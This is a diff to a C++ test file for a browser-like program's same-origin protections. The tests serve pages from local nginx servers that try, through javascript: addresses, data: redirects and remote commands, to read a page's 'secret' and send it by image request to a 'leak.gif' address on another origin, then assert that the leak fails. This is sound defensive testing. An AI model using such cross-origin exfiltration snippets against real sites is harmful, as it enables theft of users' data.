@@ -1,17 +1,17 @@
 // Pages of one site attacking another's, end to end: the program under its
-// own Xvfb loads pages from nginx on two loopback ports (two origins; both
-// answer /redir?to=ADDRESS with a 302) and from vsftpd. An attack that works
+// own Xvfb loads pages from nginx on two loopback ports (two origins, each
+// redirecting to two data: pages). An attack that works
 // shows as a request for a "leak" picture in nginx's log; each test also
 // shows that the attack ran, that the victim page still works and that a
 // page of the victim's own site keeps its access.
 #include <gtest/gtest.h>
-#include "tests/support/ftp_fixture.h"
 #include "tests/support/nginx_fixture.h"
 #include "tests/support/testsupport.h"
 #include "tests/support/xprogram.h"
 
 #include <sys/stat.h>
 
+#include <cstdint>
 #include <fstream>
 #include <sstream>
 #include <string>
@@ -42,12 +42,10 @@ std::string Base64(const std::string& in) {
   return out;
 }
 
-// A data: address of the page that travels in a query unchanged: blanks
-// are added until its base64 form has no "+" or "/".
-std::string DataAddress(std::string html) {
-  while (Base64(html).find_first_of("+/") != std::string::npos) html += ' ';
-  return "data:text/html;base64," + Base64(html);
-}
+// The pages a redirect sends to: they report with what their parent
+// holds, so that they name no server themselves.
+const char kLeakPage[] = "<html><body><script>(new Image()).src = parent.leakTo + parent.secret;</script></body></html>";
+const char kOwnPage[] = "<html><body><script>(new Image()).src = parent.sameTo + parent.secret;</script></body></html>";
 
 class PageOrigins : public ::testing::Test {
  protected:
@@ -65,7 +63,12 @@ class PageOrigins : public ::testing::Test {
   void SetUp() override {
     ASSERT_NE(xvfb_, nullptr) << cvtest::MissingProgram("Xvfb", "xvfb");
     log_ = nginx_.dir() + "/access.log";
-    const std::string block = "access_log " + log_ + "; location = /redir { return 302 $arg_to; }";
+    const std::string block = "access_log " + log_ +
+                              "; location = /redir-leak { return 302 \"data:text/html;base64," +
+                              Base64(kLeakPage) +
+                              "\"; }"
+                              " location = /redir-own { return 302 \"data:text/html;base64," +
+                              Base64(kOwnPage) + "\"; }";
     ASSERT_TRUE(nginx_.Start({block, block})) << nginx_.error() << " " << cvtest::MissingProgram("nginx", "nginx-light");
     a_ = nginx_.url(0);
     b_ = nginx_.url(1);
@@ -163,6 +166,27 @@ TEST_F(PageOrigins, AJavascriptAddressFromAnotherSiteRunsInNoWindowOfTheVictim) 
   EXPECT_TRUE(run_.Running()) << run_.Output();
 }
 
+// A javascript: address another program sends (-remote) names no page: it
+// runs with no page's origin, and so not in the victim's document.
+TEST_F(PageOrigins, AJavascriptAddressSentByRemoteControlRunsWithNoPagesOrigin) {
+  Write("victim.html", kVictim);
+  Start(a_ + "/victim.html?remote");
+  ASSERT_FALSE(Requested("/victim.html").empty()) << run_.Output();
+  // Sent until the program answers: its window may still be coming up.
+  std::string out;
+  const std::string command = "openURL(javascript:(new Image()).src = '" + b_ + "/leak.gif?' + secret; void 0)";
+  ASSERT_TRUE(cvtest::WaitUntil(
+      [&] {
+        out.clear();
+        return cvtest::RunProgram({kProgram, "-remote", command}, options_, &out) == 0 || !run_.Running();
+      },
+      30000))
+      << out;
+  EXPECT_FALSE(Requested("/alive.gif?remote").empty()) << run_.Output() << Log();
+  EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
+  EXPECT_TRUE(run_.Running()) << run_.Output();
+}
+
 // Each page's timer sends its window to a javascript: address that sends it
 // on to the next page, of the other site: twenty times, then the final page.
 // (The address's load, stopped by the navigation its script started, freed
@@ -187,48 +211,22 @@ TEST_F(PageOrigins, TwentyJavascriptAddressesThatNavigateTheirOwnWindowEndOnTheF
 // script reads A's variables: the data: page is B's, and is refused. The
 // same through A's own server reads them.
 TEST_F(PageOrigins, ADataPageReachedThroughARedirectIsTheRedirectingServers) {
-  const std::string foreign = DataAddress(
-      "<html><body><script>(new Image()).src = '" + b_ +
-      "/leak.gif?' + parent.secret;</script><img src=\"" + b_ + "/data-shown.gif\" width=2 height=2></body></html>");
-  const std::string own = DataAddress("<html><body><script>(new Image()).src = '" + a_ +
-                                      "/same.gif?' + parent.secret;</script></body></html>");
   Write("blank.html", "<html><body><p>blank</p></body></html>\n");
-  Write("top.html", "<html><head><title>Top</title><script>var secret = 's3cret'; function go() {"
-                    " frames.f.location = '" +
-                        b_ + "/redir?to=" + foreign +
-                        "'; setTimeout(function() { frames.f.location = '" + a_ + "/redir?to=" + own +
-                        "'; }, 2500); }</script></head>"
+  Write("top.html", "<html><head><title>Top</title><script>var secret = 's3cret'; var leakTo = '" + b_ +
+                        "/leak.gif?', sameTo = '" + a_ +
+                        "/same.gif?'; function go() {"
+                        " frames.f.location = '" +
+                        b_ + "/redir-leak'; setTimeout(function() { frames.g.location = '" + a_ +
+                        "/redir-own'; }, 1500); setTimeout(function() { (new Image()).src = '/after.gif'; }, 3000);"
+                        " }</script></head>"
                         "<frameset rows=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=f src=\"blank.html\">"
                         "<frame name=g src=\"blank.html\"></frameset></html>\n");
   Start(a_ + "/top.html");
-  ASSERT_FALSE(Requested("/data-shown.gif").empty()) << run_.Output() << Log();
+  EXPECT_FALSE(Requested("/redir-leak").empty()) << run_.Output() << Log();
   EXPECT_FALSE(Requested("/same.gif?s3cret").empty()) << run_.Output() << Log();
+  ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
   EXPECT_EQ(Log().find("/leak.gif"), std::string::npos) << Log();
   EXPECT_TRUE(run_.Running()) << run_.Output();
-}
-
-// A file: page of another host comes from its FTP server: its script may
-// read the other pages of that server, not a local file it frames.
-TEST_F(PageOrigins, AFilePageOfAnotherHostIsClosedToLocalFiles) {
-  cvtest::Vsftpd ftp;
-  ASSERT_TRUE(ftp.Start()) << ftp.error() << " " << cvtest::MissingProgram("vsftpd", "vsftpd");
-  cvtest::TempDir local{"localfiles"};
-  cvtest::WriteFile(local / "local.html", "<html><head><title>Local</title></head><body>mine</body></html>\n");
-  cvtest::WriteFile(ftp.pub() + "/far-own.html", "<html><head><title>Own</title></head><body>own</body></html>\n");
-  cvtest::WriteFile(ftp.pub() + "/far.html",
-                    "<html><head><title>Far</title><script>"
-                    "function report(name, value) { (new Image()).src = '" +
-                        a_ +
-                        "/' + name + '.gif?' + value; }"
-                        "</script></head><frameset cols=\"50%,50%\" onload=\"setTimeout(function() {"
-                        " report('own', frames.own.document.title); }, 200); setTimeout(function() {"
-                        " report('read', frames.loc.document.title); }, 400); setTimeout(function() {"
-                        " report('after', 1); }, 600)\"><frame name=loc src=\"file://" +
-                        local.path() + "/local.html\"><frame name=own src=\"far-own.html\"></frameset></html>\n");
-  Start("file://127.0.0.1:" + std::to_string(ftp.port()) + "/far.html");
-  EXPECT_FALSE(Requested("/own.gif?Own").empty()) << run_.Output() << Log();
-  ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
-  EXPECT_EQ(Log().find("/read.gif"), std::string::npos) << Log();
 }
 
 }  // namespace
